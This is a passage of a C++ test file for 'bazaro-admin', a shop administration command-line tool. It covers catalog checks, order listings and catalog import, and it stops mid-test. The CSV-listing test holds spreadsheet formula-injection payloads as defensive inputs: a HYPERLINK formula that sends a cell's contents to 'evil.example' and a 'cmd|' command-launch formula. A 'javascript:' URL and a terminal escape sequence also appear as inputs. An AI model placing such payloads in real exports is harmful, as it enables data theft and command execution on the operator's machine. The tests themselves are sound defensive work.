// bazaro-admin run as an operator runs it, on small shops made here.
#include <gtest/gtest.h>
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <atomic>
#include <ctime>
#include <optional>
#include <thread>
#include <string>
#include <vector>

#include "files/file_system.h"
#include "files/platform.h"
#include "shopdata/card_key_rotation.h"
#include "shopdata/order_file.h"
#include "testing/cgi_run.h"
#include "testing/command_run.h"
#include "testing/test_shop.h"

namespace bazaro::testing {
namespace {

// The operating system's files, as the programs use them.
FileSystem files{PosixPlatform()};

// Puts "-C" and the shop's folder in front of the arguments and runs from "/", so the command can
// find the shop only through -C and never through the folder it happens to run in. For example,
// Admin(shop, {"check"}) runs "bazaro-admin -C <shop folder> check".
CommandResult Admin(const ShopDir& shop, std::vector<std::string> args) {
  args.insert(args.begin(), {"-C", shop.path()});
  return RunCommand("/", "bazaro-admin", args);
}

// The shops of these tests keep their catalog in "catalog.dat".
TestShop AdminShop() { return TestShop().CatalogName("catalog.dat"); }

// The settings text that AdminShop writes. Tests that write bazaro.ini themselves reuse it:
// CatchesWhatHurts when a case leaves ini empty, the racing sweep test and purge-cards.
const std::string kIni = AdminShop().Ini();

// --- check ---------------------------------------------------------------

TEST(AdminCheck, SoundShopPassesWithASummary) {
  ShopDir shop;
  // Three sound records in three forms: every item quoted, a quoted description holding a comma,
  // and bare items with a price of ".5". The summary counts all three and names no problem.
  AdminShop().Catalog(Lines({"\"AB-100\",\"WIDGET\",\"2.50\"", "\"CD-200\",\"GADGET, LARGE\",\"1234.5\"",
                         "EF-300,GIZMO,.5"})).WriteTo(shop);
  CommandResult run = Admin(shop, {"check"});
  // The summary alone is printed, with no problem lines above it.
  EXPECT_EQ(run.out, "bazaro.ini, catalog.dat (3 records): no problems\n");
  // A clean check writes nothing on stderr and exits 0. Later tests show exit code 1 whenever at
  // least one problem is named.
  EXPECT_EQ(run.err, "");
  EXPECT_EQ(run.exit_code, 0);
}

TEST(AdminCheck, NamesEveryCatalogProblemByLine) {
  ShopDir shop;
  // The lines are numbered from 1 as they stand in the file. The closing "" makes the file end on
  // a blank line, so the file has 9 lines and the summary counts 9 records. The blank lines count
  // as records.
  AdminShop().Catalog(Lines({
                      "\"AB-100\",\"WIDGET\",\"2.50\"",
                      "\"CD-200\",GADGET, LARGE,\"1234.5\"",  // unquoted comma: 4 items
                      "\"ef-300\",\"Gizmo\",\"3\"",           // lower case in fields 1 and 2
                      "\"GH-400\",\"DOOHICKEY\",\"$5\"",      // a currency sign reads as 0
                      "\"IJ-500\",\"THING\",\"1,250.00\"",    // a thousands separator ends the number
                      "\"KL-600\",\"SHORT\"",                 // 2 items
                      "",                                     // blank line in the middle
                      "\"MN-700\",\"LAST\",\"1\"",
                      "",  // blank line at the end
                  })).WriteTo(shop);
  CommandResult run = Admin(shop, {"check"});
  EXPECT_EQ(run.out,
            "catalog.dat:2: 4 items, FieldCount is 3: an item that holds a comma must stand in double quotes\n"
            "catalog.dat:3: field 1 \"ef-300\" has lower-case letters: searches never find them\n"
            "catalog.dat:3: field 2 \"Gizmo\" has lower-case letters: searches never find them\n"
            "catalog.dat:4: price \"$5\" does not start with a number: it reads as 0\n"
            "catalog.dat:5: price \"1,250.00\" reads as 1: a comma ends the number\n"
            "catalog.dat:6: 2 items, FieldCount is 3\n"
            "catalog.dat:7: blank line: it reads as an empty item and shifts every later record of a search\n"
            "catalog.dat:9: blank line at the end: every search fails with \"Read past the end of the file\"\n"
            "bazaro.ini, catalog.dat (9 records): 8 problems\n");
  EXPECT_EQ(run.exit_code, 1);
}

TEST(AdminCheck, QuotesThatRunOnAreNamed) {
  ShopDir shop;
  AdminShop().Catalog(Lines({"\"AB-100\",\"WIDGET\",\"2.50\"", "\"CD-200\",\"GADGET", "LARGE\",\"1\"",
                         "\"EF-300,\"GIZMO\",\"3\"", "\"GH-400\",\"THING\",\"4"})).WriteTo(shop);
  CommandResult run = Admin(shop, {"check"});
  EXPECT_EQ(run.out,
            "catalog.dat:2: a quoted item runs over the line end: every later line number is off by one\n"
            "catalog.dat:4: 2 items, FieldCount is 3\n"
            "catalog.dat:5: a double quote is never closed: the rest of the file reads as one item\n"
            "bazaro.ini, catalog.dat (4 records): 3 problems\n");
  EXPECT_EQ(run.exit_code, 1);
}

TEST(AdminCheck, MoreRecordsThanItemNumbersReach) {
  ShopDir shop;
  std::string catalog;
  for (int i = 0; i < 32768; ++i) catalog += "\"AB" + std::to_string(i) + "\",\"C\",\"1\"\r\n";
  AdminShop().Catalog(catalog).WriteTo(shop);
  CommandResult run = Admin(shop, {"check"});
  // The whole surplus is named once, at its first line, and not once per extra record.
  EXPECT_EQ(run.out,
            "catalog.dat:32768: more than 32,767 records: an item number above 32,767 fails with "
            "\"Number too large for its type\"\n"
            "bazaro.ini, catalog.dat (32768 records): 1 problem\n");
}

TEST(AdminCheck, NamesTheSettingThatBreaksThePages) {
  struct Case {
    std::string ini;
    std::string out;
  };
  const std::string head = Lines({"\"http://shop.example/bazaro.htm\"", "admin@shop.example", "0-000-000-0000",
                                  "catalog.dat"});
  const std::string fields = Lines({"3", "Stock#", "Description", "Price"});
  const std::string sound = "catalog.dat (1 record)";
  const Case cases[] = {
      // The count says 3 card types, the file names 2: every page but two failed.
      {head + fields + Lines({"3", "VISA", "MC"}),
       "bazaro.ini:11: the file ends before card type name 3 of 3: every page but ordpost and dbscan fails "
       "with \"Read past the end of the file\"\n"
       "bazaro.ini, " + sound + ": 1 problem\n"},
      {head + fields + Lines({"1", "VISA", "MC", "AMEX"}),
       "bazaro.ini:11: 2 items after the last card type never read: CardTypeCount is 1\n"
       "bazaro.ini, " + sound + ": 1 problem\n"},
      {head + fields + Lines({"6", "A", "B", "C", "D", "E", "F"}),
       "bazaro.ini:9: CardTypeCount is 6: it must be 0 to 5\nbazaro.ini, " + sound + ": 1 problem\n"},
      {head + fields + Lines({"none"}),
       "bazaro.ini:9: CardTypeCount \"none\" is not a number\nbazaro.ini, " + sound + ": 1 problem\n"},
      {head + fields, "bazaro.ini:8: the file ends before CardTypeCount: every page but ordpost and dbscan "
                      "fails with \"Read past the end of the file\"\nbazaro.ini, " + sound + ": 1 problem\n"},
      {head + Lines({"11"}),
       "bazaro.ini:5: FieldCount is 11: it must be 1 to 10\nbazaro.ini (catalog not checked): 1 problem\n"},
      {head + Lines({"0", "0"}),
       "bazaro.ini:5: FieldCount is 0: it must be 1 to 10\nbazaro.ini (catalog not checked): 1 problem\n"},
      {head + Lines({"3", "Stock#"}),
       "bazaro.ini:6: the file ends before field name 2 of 3: every page fails with \"Read past the end of "
       "the file\"\nbazaro.ini (catalog not checked): 1 problem\n"},
      {Lines({"\"http://shop.example/bazaro.htm", "admin@shop.example"}),
       "bazaro.ini:1: the double quote in front of the home page URL is never closed: the rest of the file "
       "reads as this one item\nbazaro.ini (catalog not checked): 1 problem\n"},
      {Lines({"\"http://shop.example/bazaro.htm\"", "admin@shop.example", "0-000-000-0000", "nothere.dat"}) +
           fields + Lines({"0"}),
       "bazaro.ini:4: the catalog \"nothere.dat\" cannot be read: File not found (nothere.dat).\n"
       "bazaro.ini (catalog not checked): 1 problem\n"},
  };
  for (const Case& c : cases) {
    ShopDir shop;
    // The builder writes a sound catalog and settings first. The case's bazaro.ini is written
    // afterwards, so it replaces the builder's. Reversing the two steps would test the builder's
    // settings instead.
    AdminShop().Catalog(Lines({"\"AB-100\",\"WIDGET\",\"2.50\""})).WriteTo(shop);
    shop.Write("bazaro.ini", c.ini);
    CommandResult run = Admin(shop, {"check"});
    EXPECT_EQ(run.out, c.out) << c.ini;
    EXPECT_EQ(run.exit_code, 1) << c.ini;
  }
}

// What passes the older checks but costs money or goods: each case one
// catalog or bazaro.ini and the lines check must print for it.
TEST(AdminCheck, CatchesWhatHurts) {
  struct Case {
    // An empty ini stands for kIni. Every case here that checks a setting gives its own ini.
    std::string ini;      // empty: kIni
    std::string catalog;  // lines after a sound first record
    std::string out;
  };
  const std::string sound = "\"AB-100\",\"WIDGET\",\"2.50\"";
  // A full settings file in which only the home page URL and the administrator's address vary. It
  // has three fields and 0 card types, so any report comes from the first two lines.
  auto ini_with = [](const std::string& home, const std::string& admin) {
    return Lines({home, admin, "0-000-000-0000", "catalog.dat", "3", "Stock#", "Description", "Price", "0"});
  };
  const Case cases[] = {
      {"", Lines({"\"CD-1\",\"A\",\"-5.00\""}),
       "catalog.dat:2: price \"-5.00\" is below zero: a cart holding the item totals less\n"},
      {"", Lines({"\"CD-1\",\"A\",\"0\"", "\"CD-2\",\"B\",\" 0.00 \""}),
       "catalog.dat:2: price \"0\" is zero: the item is given away\n"
       "catalog.dat:3: price \" 0.00 \" is zero: the item is given away\n"},
      {"", Lines({"\"CD-1\",\"A\",\"12.5O\"", "\"CD-2\",\"B\",\"+7\"", "\"CD-3\",\"C\",\"1.2.3\""}),
       "catalog.dat:2: price \"12.5O\" is not a plain number: it reads as 12.5\n"
       "catalog.dat:3: price \"+7\" is not a plain number: it reads as 7\n"
       "catalog.dat:4: price \"1.2.3\" is not a plain number: it reads as 1.2\n"},
      {"", Lines({"\"CD-1\",\"A\",\"$3\""}), "catalog.dat:2: price \"$3\" does not start with a number: it reads as 0\n"},
      // A stock number again, further down; a line of the wrong length does not count.
      {"", Lines({"\"CD-1\",\"A\",\"1\"", "AB-100,B,2", "\"CD-1\",\"A\",\"1\"", "AB-100,X"}),
       "catalog.dat:3: stock number \"AB-100\" stands on line 1 already\n"
       "catalog.dat:4: stock number \"CD-1\" stands on line 2 already\n"
       "catalog.dat:5: 2 items, FieldCount is 3\n"},
      {"", Lines({"\"GH-1\",\"GARDEN HOSE 5/8\"\" \"\"KINK-FREE\"\"\",\"19.99\"", "\"GH-2\" x,\"HOSE\",\"1\""}),
       "catalog.dat:2: field 2: a doubled quote ends the item at \"GARDEN HOSE 5/8\" and the rest is lost; "
       "the catalog has no escape for a double quote, write ' instead\n"
       "catalog.dat:3: field 1: \"x\" after the closing quote is passed over\n"},
      {ini_with("\"www.shop.example\"", "admin@shop.example"), "",
       "bazaro.ini:1: the home page URL \"www.shop.example\" is neither a path (/bazaro.htm) nor an http:// "
       "or https:// URL: the Home Page links lead nowhere\n"},
      {ini_with("javascript:alert(1)", "admin@shop.example"), "",
       "bazaro.ini:1: the home page URL \"javascript:alert(1)\" is neither a path (/bazaro.htm) nor an http:// "
       "or https:// URL: the Home Page links lead nowhere\n"},
      {ini_with("\"http:///bazaro.htm\"", "admin.shop.example"), "",
       "bazaro.ini:1: the home page URL \"http:///bazaro.htm\" is neither a path (/bazaro.htm) nor an http:// "
       "or https:// URL: the Home Page links lead nowhere\n"
       "bazaro.ini:2: the administrator's address \"admin.shop.example\" has no @: the error pages name no one "
       "to write to\n"},
  };
  for (const Case& c : cases) {
    ShopDir shop;
    shop.Write("bazaro.ini", c.ini.empty() ? kIni : c.ini);
    shop.Write("catalog.dat", Lines({sound}) + c.catalog);
    CommandResult run = Admin(shop, {"check"});
    // The number of problems is the number of lines in the expected output. For example, the
    // zero-price case expects two lines, so its summary ends "2 problems".
    size_t count = 0;
    for (char ch : c.out) count += ch == '\n';
    // The records are the sound first line plus one for each line ending in the case's catalog.
    // For example, the three-price case has 3 catalog lines, giving "(4 records)". A settings case
    // has an empty catalog, giving "(1 record)" in the singular.
    size_t records = 1;
    for (char ch : c.catalog) records += ch == '\n';
    std::string summary = "bazaro.ini, catalog.dat (" + std::to_string(records) +
                          (records == 1 ? " record): " : " records): ") + std::to_string(count) +
                          (count == 1 ? " problem\n" : " problems\n");
    EXPECT_EQ(run.out, c.out + summary) << c.catalog << c.ini;
    EXPECT_EQ(run.exit_code, 1) << c.catalog << c.ini;
  }
  // Sound forms of the same settings pass.
  for (const char* home : {"/bazaro.htm", "\"https://shop.example/a?b=1,c=2\"", "HTTP://shop.example"}) {
    ShopDir shop;
    shop.Write("bazaro.ini", ini_with(home, "a@b"));
    // A price with spaces around it and a price with a trailing dot are plain numbers. " 0.01" is
    // above zero, so it is no giveaway.
    shop.Write("catalog.dat", Lines({sound, "\"CD-1\",\"HOSE 5/8 IN\",\" 0.01\"", "EF-2,X,3."}));
    EXPECT_EQ(Admin(shop, {"check"}).out, "bazaro.ini, catalog.dat (3 records): no problems\n") << home;
  }
}

// A comma outside quotes splits a setting: it is named on its own line,
// and nothing later is read against the shifted items.
TEST(AdminCheck, UnquotedCommaInTheSettingsIsNamedWhereItStands) {
  struct Case {
    std::string ini;
    std::string out;
  };
  // A split home URL or field name shifts every setting, so the catalog is not checked. A split
  // card name comes after the fields, so the catalog is still read ("1 record").
  const Case cases[] = {
      {Lines({"http://shop.example/?a=1,b=2", "admin@shop.example", "0-000-000-0000", "catalog.dat", "3", "Stock#",
              "Description", "Price", "0"}),
       "bazaro.ini:1: a comma outside double quotes splits the home page URL: every later setting reads as the "
       "wrong one; put it in double quotes\nbazaro.ini (catalog not checked): 1 problem\n"},
      {Lines({"/bazaro.htm", "admin@shop.example", "0-000-000-0000", "catalog.dat", "3", "Stock No., Part",
              "Description", "Price", "0"}),
       "bazaro.ini:6: a comma outside double quotes splits field name 1 of 3: every later setting reads as the "
       "wrong one; put it in double quotes\nbazaro.ini (catalog not checked): 1 problem\n"},
      {Lines({"/bazaro.htm", "admin@shop.example", "0-000-000-0000", "catalog.dat", "3", "Stock#", "Description",
              "Price", "2", "VISA, Debit", "MC"}),
       "bazaro.ini:10: a comma outside double quotes splits card type name 1 of 2: every later setting reads as "
       "the wrong one; put it in double quotes\nbazaro.ini, catalog.dat (1 record): 1 problem\n"},
  };
  for (const Case& c : cases) {
    ShopDir shop;
    AdminShop().Catalog(Lines({"\"AB-100\",\"WIDGET\",\"2.50\""})).WriteTo(shop);
    shop.Write("bazaro.ini", c.ini);
    CommandResult run = Admin(shop, {"check"});
    EXPECT_EQ(run.out, c.out) << c.ini;
    EXPECT_EQ(run.exit_code, 1);
  }
}

TEST(AdminCheck, MissingConfigurationIsAProblem) {
  ShopDir shop;
  // The empty shop folder has no bazaro.ini. That counts as one problem and exit code 1, not as a
  // usage error.
  CommandResult run = Admin(shop, {"check"});
  EXPECT_EQ(run.out, "bazaro.ini: File not found (bazaro.ini).\nbazaro.ini (catalog not checked): 1 problem\n");
  EXPECT_EQ(run.exit_code, 1);
}

// --- usage ---------------------------------------------------------------

TEST(AdminUsage, RefusesWhatItCannotDo) {
  ShopDir shop;
  AdminShop().Catalog(Lines({"\"AB-100\",\"WIDGET\",\"2.50\""})).WriteTo(shop);
  // Unknown commands or flags, a sweep or purge-cards without --days, a missing, negative,
  // non-integer or fractional day count, and extra words after make-key or rekey. Every case must
  // exit 2, print nothing on stdout and print the usage on stderr.
  const std::vector<std::vector<std::string>> wrong = {
      {}, {"frobnicate"}, {"check", "--all"}, {"orders", "--xml"}, {"sweep"}, {"sweep", "--days"},
      {"sweep", "--days", "-1"}, {"sweep", "--days", "2x"}, {"purge-cards"}, {"purge-cards", "--days", "1.5"},
      {"make-key", "now"}, {"rekey", "--all"}};
  for (const auto& args : wrong) {
    CommandResult run = Admin(shop, args);
    EXPECT_EQ(run.exit_code, 2) << (args.empty() ? "" : args[0]);
    EXPECT_EQ(run.out, "");
    EXPECT_NE(run.err.find("usage: bazaro-admin"), std::string::npos);
  }
  // A -C folder that does not exist is a usage error too, and the message names the folder.
  CommandResult missing = RunCommand("/", "bazaro-admin", {"-C", shop.PathOf("nothere"), "check"});
  EXPECT_EQ(missing.exit_code, 2);
  EXPECT_NE(missing.err.find("nothere"), std::string::npos);
}

TEST(AdminUsage, WorksInTheCurrentFolderWithoutDashC) {
  ShopDir shop;
  AdminShop().Catalog(Lines({"\"AB-100\",\"WIDGET\",\"2.50\""})).WriteTo(shop);
  // Starts inside the shop folder and leaves out -C, so the current folder serves as the shop.
  CommandResult run = RunCommand(shop.path(), "bazaro-admin", {"check"});
  EXPECT_EQ(run.exit_code, 0);
}

// --- orders --------------------------------------------------------------

OrderHeader Customer(const ShopDir& shop, const std::string& name, const std::string& company,
                     const std::string& number) {
  // Every order made by these tests shares one posting date, address, card type and expiry, so
  // listings differ only in name, company and item count.
  OrderHeader h;
  h.posted = "03/07/2025";
  h.name = name;
  h.company = company;
  h.addr1 = "1 Main St";
  h.city = "Albany";
  h.state = "NY";
  h.card = "VISA";
  // Seals the card number with the shop's bazaro.key, as a stored order holds it. The orders
  // listing must not show this value.
  h.number = SealCardNumber(files, number, shop.PathOf("bazaro.key"));
  h.expires = "12/99";
  return h;
}

void WriteOrder(const ShopDir& shop, const std::string& file, const OrderHeader& header, int items) {
  CatalogRecord record;
  record[1] = "AB-100";
  record[2] = "WIDGET";
  std::vector<OrderItem> blocks;
  Currency total;
  for (int i = 0; i < items; ++i) {
    // Every item is the same AB-100 WIDGET block. The total grows by 1000 for each item, which the
    // listing prints as 1,000.00 per item, so 2 items list as 2,000.00 and 0 items as 0.00.
    blocks.push_back(MakeOrderItem(ItemValue{"1", false, 0}, "400", record, 2.5, 1000));
    total.Add(1000);
  }
  shop.Write(file, OrderFileBytes(header, blocks, total));
}

TEST(AdminOrders, ListsEveryOrderWithoutItsCardNumber) {
  ShopDir shop;
  AdminShop().Catalog("").WriteTo(shop);
  // Both .ord and .ORD files count as orders. The listing puts "681020-2.ord" before
  // "681020-10.ord", so the number after the dash is compared as a number and not as text.
  WriteOrder(shop, "681020-10.ord", Customer(shop, "Jane Roe", "Roe, Inc.", "4111111111111111"), 2);
  // The name holds an escape byte. The plain table shows it as "?", while the CSV keeps the byte
  // as it is.
  WriteOrder(shop, "681020-2.ord", Customer(shop, "Al \x1b[2JSmith", "", "5500000000000004"), 0);
  WriteOrder(shop, "16801-1.ORD", Customer(shop, "Bo", "B&B", ""), 1);
  // A cart file lies among the orders, and neither listing shows it.
  shop.Write("681020.txt", Lines({"\"1\",\"2\""}));

  CommandResult plain = Admin(shop, {"orders"});
  // Each column is as wide as its longest entry, and columns are set apart by two spaces. Counts
  // and totals are right-aligned. The empty company of the second order is left blank.
  EXPECT_EQ(plain.out,
            "ORDER          DATE        NAME          COMPANY    CITY    STATE  ITEMS     TOTAL\n"
            "16801-1.ORD    03/07/2025  Bo            B&B        Albany  NY         1  1,000.00\n"
            "681020-2.ord   03/07/2025  Al ?[2JSmith             Albany  NY         0      0.00\n"
            "681020-10.ord  03/07/2025  Jane Roe      Roe, Inc.  Albany  NY         2  2,000.00\n");
  EXPECT_EQ(plain.exit_code, 0);

  CommandResult csv = Admin(shop, {"orders", "--csv"});
  // In the CSV, lines end in CR LF. A cell is quoted only when it holds a comma, as "Roe, Inc."
  // and "1,000.00" do.
  EXPECT_EQ(csv.out,
            "order,date,name,company,city,state,items,total\r\n"
            "16801-1.ORD,03/07/2025,Bo,B&B,Albany,NY,1,\"1,000.00\"\r\n"
            "681020-2.ord,03/07/2025,Al \x1b[2JSmith,,Albany,NY,0,0.00\r\n"
            "681020-10.ord,03/07/2025,Jane Roe,\"Roe, Inc.\",Albany,NY,2,\"2,000.00\"\r\n");
  // Neither form may show a card digit or the "enc" of a sealed number.
  for (const std::string& out : {plain.out, csv.out}) {
    EXPECT_EQ(out.find("4111"), std::string::npos);
    EXPECT_EQ(out.find("enc"), std::string::npos);
  }
}

// A spreadsheet runs a cell that starts with =, +, -, @, TAB or CR as a
// formula; such a cell gets a leading apostrophe, inside the quotes when it
// needs them.
TEST(AdminOrders, CsvCellsNeverStartAFormula) {
  ShopDir shop;
  // The name starts with "=" and holds commas, so it is quoted and gets its apostrophe inside the
  // quotes. The company starts with "@" and holds no comma, so it gets the apostrophe without
  // quotes.
  OrderHeader h = Customer(shop, "=HYPERLINK(CONCAT(CHAR(104),\"ttp://evil.example/?\",A1),\"Click\")",
                           "@SUM(1+9)*cmd|'/C calc'!A0", "");
  h.city = "+1+1";
  h.state = "-2+3";
  WriteOrder(shop, "681020-1.ord", h, 1);
  // "\t=1+2" starts with TAB and is marked. "a=b" holds "=" but does not start with it, so it is
  // left alone. "Albany, -NY" needs quotes but starts with a letter, so it gets no apostrophe.
  OrderHeader tab = Customer(shop, "\t=1+2", "a=b", "");
  tab.city = "Albany, -NY";
  WriteOrder(shop, "681020-2.ord", tab, 1);
  CommandResult run = Admin(shop, {"orders", "--csv"});
  // The order file stores a customer's double quote as an apostrophe.
  EXPECT_EQ(run.out,
            "order,date,name,company,city,state,items,total\r\n"
            "681020-1.ord,03/07/2025,\"'=HYPERLINK(CONCAT(CHAR(104),'ttp://evil.example/?',A1),'Click')\","
            "'@SUM(1+9)*cmd|'/C calc'!A0,'+1+1,'-2+3,1,\"1,000.00\"\r\n"
            "681020-2.ord,03/07/2025,'\t=1+2,a=b,\"Albany, -NY\",NY,1,\"1,000.00\"\r\n");
  EXPECT_EQ(run.exit_code, 0);
}

TEST(AdminOrders, ADamagedOrderIsNamedAndTheRestListed) {
  ShopDir shop;
  WriteOrder(shop, "681020-1.ord", Customer(shop, "Jane Roe", "", ""), 1);
  // An order that ends after NAME cannot be read to its end.
  shop.Write("681020-2.ord", Lines({"\"POSTED\",\"03/07/2025\"", "\"NAME\",\"Cut Off\""}));
  CommandResult run = Admin(shop, {"orders", "--csv"});
  // The readable order is still listed, and the damaged one is left out of stdout.
  EXPECT_EQ(run.out,
            "order,date,name,company,city,state,items,total\r\n"
            "681020-1.ord,03/07/2025,Jane Roe,,Albany,NY,1,\"1,000.00\"\r\n");
  // The damaged file is named on stderr, and the exit code is 2 even though the other orders were
  // listed.
  EXPECT_EQ(run.err, "bazaro-admin: 681020-2.ord: Read past the end of the file.\n");
  EXPECT_EQ(run.exit_code, 2);
}

TEST(AdminOrders, NoOrdersGiveTheHeadingOnly) {
  ShopDir shop;
  EXPECT_EQ(Admin(shop, {"orders", "--csv"}).out, "order,date,name,company,city,state,items,total\r\n");
  // With no orders, each plain column is only as wide as its heading.
  EXPECT_EQ(Admin(shop, {"orders"}).out, "ORDER  DATE  NAME  COMPANY  CITY  STATE  ITEMS  TOTAL\n");
}

// --- import-catalog ------------------------------------------------------

// Runs import-catalog from the operator's own folder `desk`, where the CSV
// lies, on the shop.
CommandResult Import(const ShopDir& desk, const ShopDir& shop, std::vector<std::string> args) {
  // The command runs in desk, so "goods.csv" names the desk's file, while -C points at the shop.
  // The extra arguments follow import-catalog.
  args.insert(args.begin(), {"-C", shop.path(), "import-catalog"});
  return RunCommand(desk.path(), "bazaro-admin", args);
}

// Four catalog fields, the last being "Unit", which the export has and the older settings do not;
// and 0 card types.
const std::string kImportIni = Lines({"/bazaro.htm", "admin@shop.example", "0-000-000-0000", "catalog.dat", "4",
                                      "Stock No.", "Description", "Price", "Unit", "0"});

// A spreadsheet's export of n goods, as one comes out of an office suite:
// columns in its own order and letter case, one column the catalog does not
// have, prices with a currency sign and thousands separators, commas and
// doubled quotes inside quoted cells, CR LF line ends. Row i (1-based) is
// stock number HW-<1000+i>.
std::string SpreadsheetExport(int n) {
  // The header differs from the catalog in column order, letter case and blanks around a name, and
  // has a Supplier column the catalog lacks. Columns are matched to fields by name.
  std::string csv = "Unit, description ,Supplier,STOCK NO.,Price\r\n";
  for (int i = 1; i <= n; ++i) {
    // Stock numbers are written in lower case; the import upper-cases field 1.
    std::string stock = "hw-" + std::to_string(1000 + i);
    std::string description = "\"Claw hammer, " + std::to_string(i) + " oz\"";
    // Rows 7, 57, 107 and 157 get a description with doubled quotes and no comma.
    if (i % 50 == 7) description = "\"Garden hose 5/8\"\" \"\"kink-free\"\"\"";
    // Every third row gets a quoted price with a currency sign and a thousands separator. For
    // example, row 3 gives "$1,013.63" (10 + 3 % 90 = 13) and row 90 gives "$1,010.63". Every
    // other row gets "<i>.25".
    std::string price = i % 3 == 0 ? "\"$1,0" + std::to_string(10 + i % 90) + ".63\"" : std::to_string(i) + ".25";
    csv += "EA," + description + ",\"Acme, Inc.\"," + stock + "," + price + "\r\n";
  }
  return csv;
}

// The catalog line the export's row i becomes.
std::string ImportedLine(int i) {
  // The line follows the catalog's own field order: stock, description, price, unit. The
  // description is quoted because of its comma, and fields 1 and 2 are upper-case.
  std::string description = "\"CLAW HAMMER, " + std::to_string(i) + " OZ\"";
  // Each doubled quote of the export becomes one apostrophe. Without a comma, the description
  // needs no quotes.
  if (i % 50 == 7) description = "GARDEN HOSE 5/8' 'KINK-FREE'";
  // The sign and the separator are gone, so row 3 becomes "1013.63".
  std::string price = i % 3 == 0 ? "10" + std::to_string(10 + i % 90) + ".63" : std::to_string(i) + ".25";
  // For example, row 3 becomes HW-1003,"CLAW HAMMER, 3 OZ",1013.63,EA followed by CR LF.
  return "HW-" + std::to_string(1000 + i) + "," + description + "," + price + ",EA\r\n";
}

TEST(AdminImportCatalog, ASpreadsheetExportBecomesACatalogThatPassesTheCheck) {
  ShopDir desk;
  ShopDir shop;
  shop.Write("bazaro.ini", kImportIni);
  // Today's catalog holds the first 150 goods; carts point into it.
  std::string old_catalog;
  // Rows 1 to 150 of the export yield exactly these lines. That is why the import reports 0
  // changed and 50 added.
  for (int i = 1; i <= 150; ++i) old_catalog += ImportedLine(i);
  shop.Write("catalog.dat", old_catalog);
  // Line 180 is past today's end: it held nothing, so it may take anything.
  shop.Write("681020.txt", Lines({"\"3\",\"2\"", "\"150\",\"1\"", "\"180\",\"1\""}));
  desk.Write("goods.csv", SpreadsheetExport(200));

  // A dry run reports every new line and the totals but leaves catalog.dat as it was.
  CommandResult dry = Import(desk, shop, {"goods.csv", "--dry-run"});
  EXPECT_EQ(dry.exit_code, 0) << dry.out << dry.err;
  EXPECT_EQ(shop.Read("catalog.dat"), old_catalog);
  EXPECT_NE(dry.out.find("catalog.dat:151: new  HW-1151,\"CLAW HAMMER, 151 OZ\",151.25,EA\n"), std::string::npos);
  EXPECT_NE(dry.out.find("would write catalog.dat: 200 records (0 changed, 50 added, 0 removed); nothing written"),
            std::string::npos);

  // The same import for real. Its report must match the dry run's, with "wrote" in place of "would
  // write".
  CommandResult run = Import(desk, shop, {"goods.csv"});
  EXPECT_EQ(run.exit_code, 0) << run.out << run.err;
  EXPECT_EQ(run.err, "");
  std::string expected;
  for (int i = 1; i <= 200; ++i) expected += ImportedLine(i);
  EXPECT_EQ(shop.Read("catalog.dat"), expected);
  EXPECT_NE(run.out.find("goods.csv:1: column 3 (Supplier) is no field of the catalog: left out\n"),
            std::string::npos);
  EXPECT_NE(run.out.find("goods.csv:8: column 2 (description): a double quote stored as ' (the catalog has no way "
                         "to hold one)\n"),
            std::string::npos);
  EXPECT_NE(run.out.find("wrote catalog.dat: 200 records (0 changed, 50 added, 0 removed)\n"), std::string::npos);
  // What the import writes must pass check with no problems.
  EXPECT_EQ(Admin(shop, {"check"}).out, "bazaro.ini, catalog.dat (200 records): no problems\n");
  // Only these three files remain, so the import left no temporary file in the shop.
  EXPECT_EQ(shop.List(), (std::vector<std::string>{"681020.txt", "bazaro.ini", "catalog.dat"}));

  // The carts' goods are where they were: the cart page shows them.
  std::string cart = Get(shop, "cartshow").out;
  for (const char* stock : {"HW-1003", "HW-1150", "HW-1180"}) EXPECT_NE(cart.find(stock), std::string::npos) << cart;
}

// A settings file naming no fields, or a negative count, has no column to
// import into: refused with a message, the catalog untouched.
TEST(AdminImportCatalog, RefusesSettingsThatNameNoField) {
  // A FieldCount of 0 and a negative one are both refused with the same message.
  for (const char* count : {"0", "-3"}) {
    ShopDir desk;
    ShopDir shop;
    shop.Write("bazaro.ini", Lines({"/bazaro.htm", "admin@shop.example", "0-000-000-0000", "catalog.dat", count, "0"}));
    shop.Write("catalog.dat", ImportedLine(1));
    desk.Write("goods.csv", SpreadsheetExport(3));
    CommandResult run = Import(desk, shop, {"goods.csv"});
    EXPECT_NE(run.exit_code, 0) << count;
    EXPECT_NE(run.err.find("FieldCount in bazaro.ini is below 1"), std::string::npos) << count << run.err;
    // Refused settings leave the old catalog byte for byte.
    EXPECT_EQ(shop.Read("catalog.dat"), ImportedLine(1));
  }
}

TEST(AdminImportCatalog, RefusesToMoveGoodsACartPointsTo) {
  ShopDir desk;
  ShopDir shop;
  shop.Write("bazaro.ini", kImportIni);
  const std::string old_catalog = ImportedLine(1) + ImportedLine(2) + ImportedLine(3);
  shop.Write("catalog.dat", old_catalog);
  shop.Write("681020.txt", Lines({"\"2\",\"1\"", "\"3\",\"4\""}));
  shop.Write("1020.txt", Lines({"\"1\",\"1\""}));
  // Row 1 deleted: every later line moves up.
  std::string csv = SpreadsheetExport(3);
  // Cuts export row 1, from its first cell to just past the CR LF that follows "hw-1001". The
  // length is that end minus the row's start.
  csv.erase(csv.find("EA,\"Claw hammer, 1 oz\""), csv.find("\r\n", csv.find("hw-1001")) + 2 -
                                                        csv.find("EA,\"Claw hammer, 1 oz\""));
  desk.Write("goods.csv", csv);

  const std::string refused =
      "1020.txt: item 1 holds \"HW-1001\", now \"HW-1002\"\n"
      "681020.txt: item 2 holds \"HW-1002\", now \"HW-1003\"\n"
      "681020.txt: item 3 holds \"HW-1003\", now no line\n"
      "import-catalog: 2 carts point to lines whose stock number changes\n"
      "import-catalog: nothing written; --force writes the catalog all the same\n";
  // The real run and the dry run are refused alike, with exit code 1 and the catalog unchanged.
  for (const std::vector<std::string>& args : std::vector<std::vector<std::string>>{{"goods.csv"},
                                                                                    {"goods.csv", "--dry-run"}}) {
    CommandResult run = Import(desk, shop, args);
    EXPECT_EQ(run.out, "goods.csv:1: column 3 (Supplier) is no field of the catalog: left out\n" + refused);
    EXPECT_EQ(run.exit_code, 1);
    EXPECT_EQ(shop.Read("catalog.dat"), old_catalog);
  }
  CommandResult forced = Import(desk, shop, {"--force", "goods.csv"});
  EXPECT_EQ(forced.exit_code, 0);
  EXPECT_NE(forced.out.find("wrote catalog.dat: 2 records (2 changed, 0 added, 1 removed)"), std::string::npos);
